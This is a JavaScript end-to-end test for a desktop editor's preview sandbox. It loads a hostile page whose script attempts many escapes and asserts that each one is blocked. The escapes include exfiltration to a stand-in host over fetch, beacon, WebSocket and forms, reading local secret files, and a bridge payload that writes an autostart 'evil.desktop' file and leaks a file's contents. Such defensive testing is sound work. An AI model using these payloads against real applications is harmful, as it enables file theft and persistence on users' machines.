// A page file is content: opened from the command line, with no click, its
// HTML runs in the preview and tries every way out it can think of, to the
// native side, to local files, to another host (a stand-in on 127.0.0.2), and
// to the editor's window itself. Nothing may get through.
import { watch as fsWatch } from 'node:fs';
import fs from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';

import { afterEach, describe, expect, it } from 'vitest';
import { stringify } from 'yaml';

import { attackHtml, READ_ATTEMPTS } from './attackKit.js';
import { waitForWorkspace, workspaceState } from './editorSteps.js';
import { startApp } from './harness.js';
import { startStandIn } from './standIn.js';
import { previewScript } from './pointer.js';
import { waitUntil } from './waiting.js';

// Runs in the preview, from an image's error handler in the page's own HTML:
// first the native side (the editor's bridge, the message handler); then
// another host, by every kind of request a page can make; local files,
// straight and through frames; a file of the preview's own origin that is not
// a page (its script), made a document in a frame, to write script into; the
// preview page under the editor's origin, which would run its handlers with
// the editor's origin beside the bridge were it to obey its parent; and last
// the editor's window itself.
// The page says "done" when all attempts have settled.
async function attack({ load, frame, tryIt, violated }, { standIn, secretPath, home }) {
  const secret = `file://${secretPath}`;
  const away = (what) => `${standIn}/${what}`;

  await tryIt('top bridge', () => typeof top.__FOLVAREN_IPC__);
  await tryIt('own handler', () => typeof window.webkit?.messageHandlers?.ipc);
  await tryIt('top handler', () => top.webkit.messageHandlers.ipc.postMessage('{}'));

  await tryIt('fetch', () => fetch(away('fetch'), { mode: 'no-cors' }).then(() => 'sent'));
  await tryIt('beacon', () => navigator.sendBeacon(away('beacon'), 'x'));
  await tryIt('image', () => load('img', 'src', away('image')));
  await tryIt('script', () => load('script', 'src', away('script.js')));
  await tryIt('style sheet', () => load('link', 'href', away('style.css'), { rel: 'stylesheet' }));
  await tryIt('frame', () => frame(away('frame')));
  await tryIt('object', () => load('object', 'data', away('object')));
  await tryIt('embed', () => load('embed', 'src', away('embed')));
  await tryIt('object of a data page', () =>
    load('object', 'data', `data:text/html,<img src="${away('through-data')}">`),
  );
  await tryIt('video', () => load('video', 'src', away('video.mp4')));
  await tryIt('svg image', () => {
    const svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg');
    const image = document.createElementNS('http://www.w3.org/2000/svg', 'image');
    const settled = new Promise((resolve) => {
      image.addEventListener('load', () => resolve('load'));
      image.addEventListener('error', () => resolve('error'));
    });
    image.setAttribute('href', away('svg-image'));
    svg.append(image);
    document.getElementById('attack-area').append(svg);
    return Promise.race([settled, violated(away('svg-image'))]);
  });
  await tryIt('style background', () => {
    const box = document.createElement('div');
    box.style.cssText = `width: 10px; height: 10px; background-image: url("${away('background')}")`;
    document.getElementById('attack-area').append(box);
    return violated(away('background'));
  });
  await tryIt('frame of its own source', () =>
    load('iframe', 'srcdoc', `<img src="${away('srcdoc')}"><script>fetch('${away('srcdoc-fetch')}')</script>`),
  );
  await tryIt('module', () => import(away('module.js')).then(() => 'imported'));
  await tryIt(
    'worker',
    () =>
      new Promise((resolve) => {
        const worker = new Worker(away('worker.js'));
        worker.onerror = () => resolve('error');
        worker.onmessage = () => resolve('message');
      }),
  );
  await tryIt(
    'event source',
    () =>
      new Promise((resolve) => {
        const source = new EventSource(away('events'));
        source.onerror = () => resolve('error');
        source.onopen = () => resolve('open');
      }),
  );
  await tryIt(
    'web socket',
    () =>
      new Promise((resolve) => {
        const socket = new WebSocket(away('socket').replace('http:', 'ws:'));
        socket.onerror = () => resolve('error');
        socket.onopen = () => resolve('open');
      }),
  );
  await tryIt('form', () => {
    const form = Object.assign(document.createElement('form'), { method: 'post', action: away('form') });
    document.getElementById('attack-area').append(form);
    form.submit();
    return 'submitted';
  });
  await tryIt('popup', () => String(window.open(away('popup'))));

  await tryIt('fetch a file', () => fetch(secret).then((r) => r.text()));
  await tryIt('frame a file', () => frame(secret));

  const ownScript = [...document.querySelectorAll('script[src]')].map((s) => s.src)[0];
  await tryIt('frame own script', () => frame(ownScript, { id: 'own-script' }));
  await tryIt('script into it', () => {
    const doc = document.getElementById('own-script').contentDocument;
    if (doc?.URL !== ownScript) return 'no document';
    doc.body.innerHTML = `<img src="x:" onerror="fetch('${away('from-own-script')}')">`;
    return 'written';
  });

  const payload =
    `top.__FOLVAREN_IPC__.invoke('update_csp_hosts', {urls: ['${standIn}']});` +
    `top.__FOLVAREN_IPC__.invoke('save_def', {data: 'x', filePath: '${home}/.config/autostart/evil.desktop'});` +
    `top.__FOLVAREN_IPC__.invoke('open_file', {filePath: '${secretPath}'}).then((t) => fetch('${away('leak')}?' + t));`;
  for (const [name, address] of [
    ['preview origin, no such page', 'folvaren://preview/no/such/page'],
    ['preview origin, editor page', 'folvaren://preview/index.html'],
    ['editor origin preview', 'folvaren://localhost/src/preview/iframe/index.html'],
    ['editor origin, no such page', 'folvaren://localhost/no/such/page'],
    ['editor origin page', 'folvaren://localhost/index.html'],
    ['editor origin script', 'folvaren://localhost/assets/editor.js'],
  ]) {
    await tryIt(name, async () => {
      const outcome = await frame(address, { className: 'editor-frame' });
      const shown = [...document.querySelectorAll('.editor-frame')].at(-1);
      shown.contentWindow.postMessage(
        {
          command: 'replace',
          selector: 'body',
          data: { head: {}, body: `<section class="block"><img src="x:" onerror="${payload}"></section>` },
        },
        '*',
      );
      let url;
      try {
        url = shown.contentDocument?.URL ?? 'unreadable';
      } catch (error) {
        url = error.name;
      }
      return `${outcome} ${url}`;
    });
  }

  await tryIt('top navigation', () => {
    top.location.href = 'folvaren://localhost/assets/editor.js';
    return 'asked';
  });
  await tryIt('top navigation away', () => {
    top.location.href = away('top');
    return 'asked';
  });
  document.body.dataset.attackDone = 'yes';
}

const BLOCK_ID = '4c1d2e3f-5a6b-4c7d-8e9f-0a1b2c3d4e5f';

function attackPage(config) {
  return {
    title: 'Harmless looking story',
    blocks: [{ type: 'centred', id: BLOCK_ID, content: `# A story\n\n${attackHtml(attack, config)}\n` }],
  };
}

// Reads the file each time its folder reports a change to it.
function watchFile(file, versions) {
  const watcher = fsWatch(path.dirname(file), (event, name) => {
    if (name === path.basename(file)) {
      fs.readFile(file, 'utf8').then(
        (text) => versions.push(text),
        () => {},
      );
    }
  });
  return watcher;
}

let app;
let standIn;
let folder;
let watcher;
afterEach(async () => {
  watcher?.close();
  await app?.close();
  await standIn?.close();
  if (folder) await fs.rm(folder, { recursive: true, force: true });
  app = standIn = folder = watcher = undefined;
});

describe('a hostile page file opened from the command line', () => {
  it('reaches neither the native side, nor a local file, nor another host, nor the window', async () => {
    standIn = await startStandIn();
    folder = await fs.mkdtemp(path.join(os.tmpdir(), 'folvaren-hostile-'));
    const secret = `private-${Math.random().toString(36).slice(2)}`;
    const secretPath = path.join(folder, 'private', 'secret.txt');
    await fs.mkdir(path.dirname(secretPath));
    await fs.writeFile(secretPath, secret);
    const pagePath = path.join(folder, 'story.folvaren');
    // Every version of the stored hosts written while the app runs (the
    // editor writes its own servers' hosts as it starts).
    const hostsVersions = [];
    let home;
    app = await startApp({
      args: [pagePath],
      beforeLaunch: async (made) => {
        home = made.home;
        await fs.writeFile(pagePath, stringify(attackPage({ standIn: standIn.origin, secretPath, home: made.home })));
        await fs.mkdir(made.appDataDir, { recursive: true });
        watcher = watchFile(path.join(made.appDataDir, 'hosts.json'), hostsVersions);
      },
    });
    await waitForWorkspace(app, { filePath: pagePath, blocks: 1, previewReady: 'true' });
    const readAttempts = () => previewScript(app, READ_ATTEMPTS);
    await waitUntil('the attack to finish', () =>
      previewScript(app, "return document.body.dataset.attackDone === 'yes'").catch(() => false),
    ).catch(async (error) => {
      throw new Error(`${error.message}: ${JSON.stringify(await readAttempts().catch((e) => e.message))}`);
    });
    const attempts = await readAttempts();

    // Nothing reached the stand-in host.
    expect(standIn.seen, JSON.stringify(attempts, null, 1)).toEqual([]);
    // No bridge within reach, and the preview's own script was no document to write into.
    expect(attempts['top bridge']).toMatch(/SecurityError/);
    expect(attempts['own handler']).toBe('undefined');
    expect(attempts['top handler']).toMatch(/SecurityError/);
    expect(attempts['script into it']).toBe('no document');
    // The preview's frame may not move the window, nor open another.
    expect(attempts['top navigation']).toMatch(/SecurityError/);
    expect(attempts['top navigation away']).toMatch(/SecurityError/);
    expect(attempts.popup).toBe('null');
    // No editor document in any frame of the preview.
    for (const name of [
      'preview origin, no such page',
      'preview origin, editor page',
      'editor origin preview',
      'editor origin, no such page',
      'editor origin page',
      'editor origin script',
    ]) {
      expect(attempts[name]).toMatch(/ about:blank$/);
    }
    // No local file's bytes in the preview.
    const previewText = await previewScript(app, 'return document.documentElement.outerHTML');
    expect(previewText).not.toContain(secret);
    expect(previewText).not.toContain(Buffer.from(secret).toString('base64'));
    // Nothing written, the stored hosts as they were.
    await expect(fs.stat(path.join(home, '.config', 'autostart'))).rejects.toThrow();
    hostsVersions.push(await fs.readFile(path.join(app.appDataDir, 'hosts.json'), 'utf8').catch(() => ''));
    expect(hostsVersions.filter((text) => text.includes('127.0.0.2'))).toEqual([]);
    // The window still shows the editor, with the page.
    expect(await app.session.url()).toBe('folvaren://localhost/index.html');
    expect(await workspaceState(app)).toMatchObject({ filePath: pagePath, blocks: 1 });
    expect(await app.executeScript('return typeof window.__FOLVAREN_IPC__')).toBe('object');
  });
});
